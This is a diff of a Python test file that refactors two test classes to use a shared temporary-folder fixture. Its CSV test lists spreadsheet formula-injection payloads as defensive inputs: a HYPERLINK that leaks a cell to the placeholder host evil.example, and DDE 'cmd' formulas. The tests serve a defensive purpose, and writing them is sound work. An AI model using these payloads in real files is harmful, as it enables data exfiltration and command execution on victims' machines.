@@ -8,9 +8,7 @@ Usage: render_test.py [unittest args]
 import csv
 import os
 import re
-import shutil
 import sys
-import tempfile
 import unittest
 
 sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
@@ -51,13 +49,7 @@ def markup_mailbox(folder):
     return maildir, places
 
 
-class Page(unittest.TestCase):
-    def setUp(self):
-        self.folder = tempfile.mkdtemp(prefix="tw-render-")
-
-    def tearDown(self):
-        shutil.rmtree(self.folder, ignore_errors=True)
-
+class Page(fx.FolderTest):
     def test_every_place_with_text_from_a_mail_escapes_it(self):
         maildir, places = markup_mailbox(self.folder)
         html_path = os.path.join(self.folder, "r.html")
@@ -87,13 +79,7 @@ class Page(unittest.TestCase):
         self.assertIn(f"<title>{label}: 7</title>", svg)
 
 
-class Csv(unittest.TestCase):
-    def setUp(self):
-        self.folder = tempfile.mkdtemp(prefix="tw-csv-")
-
-    def tearDown(self):
-        shutil.rmtree(self.folder, ignore_errors=True)
-
+class Csv(fx.FolderTest):
     def test_cells_a_spreadsheet_would_run_are_inert(self):
         formulas = ['=HYPERLINK("http://evil.example/?"&A1,"click")', "=cmd|' /C calc'!A0", "@SUM(1+1)*cmd|'/C calc'!A0",
                     "+1+1", "-2+3", "\t=1+1"]
